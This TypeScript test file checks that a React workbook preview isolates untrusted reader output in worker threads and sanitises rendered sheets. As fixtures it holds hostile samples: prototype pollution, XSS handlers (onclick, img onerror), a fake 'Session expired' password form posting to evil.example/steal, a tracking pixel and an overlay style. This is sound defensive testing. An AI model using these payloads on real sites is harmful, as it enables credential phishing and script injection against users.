import { act, cleanup, fireEvent, render, screen, waitFor } from '@testing-library/react';
import { Worker as NodeWorker } from 'node:worker_threads';
import type { ReactNode } from 'react';
import { afterEach, beforeEach, describe, expect, it, vi } from 'vitest';
import { TranslationsProvider } from '../../app/i18n/translations-provider';
import en from '../../i18n/web/en.json';
import type { XlsxWorkerLike } from './xlsx-messages';
import { XlsxPreview } from './xlsx-preview';

// The workbook preview with stand-in reader scripts run in real worker
// threads, so what a crafted file does inside the reader stays there.

const T = en.DocFilePreview;
const wrapper = ({ children }: { children: ReactNode }) => <TranslationsProvider>{children}</TranslationsProvider>;

/** A worker thread running `script` (it sees `port` for messages) behind the browser worker's shape. */
function threadWorker(script: string, started: NodeWorker[]): () => XlsxWorkerLike {
  return () => {
    const thread = new NodeWorker(`const { parentPort: port } = require('node:worker_threads');\n${script}`, { eval: true });
    started.push(thread);
    const like: XlsxWorkerLike = {
      onmessage: null,
      onerror: null,
      postMessage: (message) => thread.postMessage(message),
      terminate: () => void thread.terminate(),
    };
    thread.on('message', (data) => like.onmessage?.({ data } as MessageEvent<unknown>));
    thread.on('error', (error) => like.onerror?.(error));
    return like;
  };
}

const POLLUTING_READER = `
port.on('message', () => {
  Object.prototype.polluted = 'yes';
  Object.prototype.html = '<b>bad</b>';
  port.postMessage({ ok: true, sheets: [
    { name: 'One', html: '<table><tr><td>first</td></tr></table>' },
    { name: 'Two', html: '<table><tr><td>second</td></tr></table>' },
    { name: 'Three', html: '<table><tr><td onclick="alert(1)">third</td></tr></table><img src=x onerror="window.hacked=1">' },
  ] });
});`;

let threads: NodeWorker[] = [];
beforeEach(() => {
  threads = [];
  vi.spyOn(console, 'error').mockImplementation(() => {});
});
afterEach(async () => {
  cleanup();
  await Promise.all(threads.map((t) => t.terminate()));
  vi.restoreAllMocks();
  vi.useRealTimers();
});

describe('XlsxPreview', () => {
  it('keeps a polluted prototype in the reader, shows three sheets and the chosen one cleaned', async () => {
    render(<XlsxPreview bytes={new Uint8Array([1, 2, 3])} createWorker={threadWorker(POLLUTING_READER, threads)} />, { wrapper });
    await screen.findByRole('button', { name: 'Three' });
    expect(({} as Record<string, unknown>).polluted).toBeUndefined();
    expect(Object.prototype.hasOwnProperty.call(Object.prototype, 'html')).toBe(false);
    expect(screen.getAllByRole('button').map((b) => [b.textContent, b.getAttribute('aria-pressed')])).toEqual([
      ['One', 'true'],
      ['Two', 'false'],
      ['Three', 'false'],
    ]);
    expect(screen.getByTestId('xlsx-sheet').textContent).toBe('first');
    fireEvent.click(screen.getByRole('button', { name: 'Three' }));
    const shown = screen.getByTestId('xlsx-sheet');
    expect(shown.textContent).toBe('third');
    expect(shown.innerHTML).not.toMatch(/onclick|onerror/);
  });

  it.each([
    ['a password form', '<table><tr><td><form action="https://evil.example/steal" style="position:fixed;inset:0"><p>Session expired</p><input type="password" name="pw"><button>Sign in</button></form></td></tr></table>', 'Session expiredSign in'],
    ['a style sheet', '<table><tr><td><style>body{display:none}</style>styled</td></tr></table>', 'styled'],
    ['a style attribute', '<table><tr><td style="position:fixed;inset:0;background:red">cover</td></tr></table>', 'cover'],
    ['a remote image', '<table><tr><td><img src="https://evil.example/pixel.png">pixel</td></tr></table>', 'pixel'],
    ['a link', '<table><tr><td><a href="https://evil.example/">link</a></td></tr></table>', 'link'],
    ['an element id', '<table><tr><td id="root">id</td></tr></table>', 'id'],
  ])('a sheet holding %s shows only its text in a plain table', async (_name, html, text) => {
    const reader = `port.on('message', () => port.postMessage({ ok: true, sheets: [{ name: 'S', html: ${JSON.stringify(html)} }] }));`;
    render(<XlsxPreview bytes={new Uint8Array([1])} createWorker={threadWorker(reader, threads)} />, { wrapper });
    const shown = await screen.findByTestId('xlsx-sheet', undefined);
    expect(shown.textContent).toBe(text);
    expect(shown.querySelector('form, input, button, style, img, a, [style], [id], [href], [src]')).toBeNull();
    expect(shown.querySelector('td')).not.toBeNull();
  });

  it('notes a sheet shown only in part, and only that one', async () => {
    const reader = `port.on('message', () => port.postMessage({ ok: true, sheets: [
      { name: 'Long', html: '<table><tr><td>first rows</td></tr></table>', truncated: true },
      { name: 'Short', html: '<table><tr><td>all</td></tr></table>' },
    ] }));`;
    render(<XlsxPreview bytes={new Uint8Array([1])} createWorker={threadWorker(reader, threads)} />, { wrapper });
    await screen.findByText(T.truncated, undefined);
    fireEvent.click(screen.getByRole('button', { name: 'Short' }));
    expect(screen.getByTestId('xlsx-sheet').textContent).toBe('all');
    expect(screen.queryByText(T.truncated)).toBeNull();
  });

  it.each([
    ['a reader failure', `port.on('message', () => port.postMessage({ ok: false, message: 'bad zip' }));`],
    ['a malformed answer', `port.on('message', () => port.postMessage({ ok: true, sheets: [{ name: 1 }] }));`],
    ['a crash', `port.on('message', () => { throw new Error('boom'); });`],
  ])('%s reads "Failed to render this file."', async (_name, script) => {
    render(<XlsxPreview bytes={new Uint8Array([1])} createWorker={threadWorker(script, threads)} />, { wrapper });
    await screen.findByText(T.renderFailed, undefined);
  });

  it('a workbook without sheets has no data', async () => {
    render(<XlsxPreview bytes={new Uint8Array([1])} createWorker={threadWorker(`port.on('message', () => port.postMessage({ ok: true, sheets: [] }));`, threads)} />, { wrapper });
    await screen.findByText(T.noData, undefined);
  });

  it('ends a reader that never answers once the time limit passes', async () => {
    vi.useFakeTimers({ toFake: ['setTimeout', 'clearTimeout'] });
    const terminate = vi.fn();
    const hung: XlsxWorkerLike = { onmessage: null, onerror: null, postMessage: () => {}, terminate };
    render(<XlsxPreview bytes={new Uint8Array([1])} createWorker={() => hung} />, { wrapper });
    screen.getByText(T.loading);
    await act(async () => {
      vi.advanceTimersByTime(9_999);
    });
    expect(terminate).not.toHaveBeenCalled();
    await act(async () => {
      vi.advanceTimersByTime(1);
    });
    expect(terminate).toHaveBeenCalled();
    vi.useRealTimers();
    await waitFor(() => screen.getByText(T.renderFailed));
  });
});
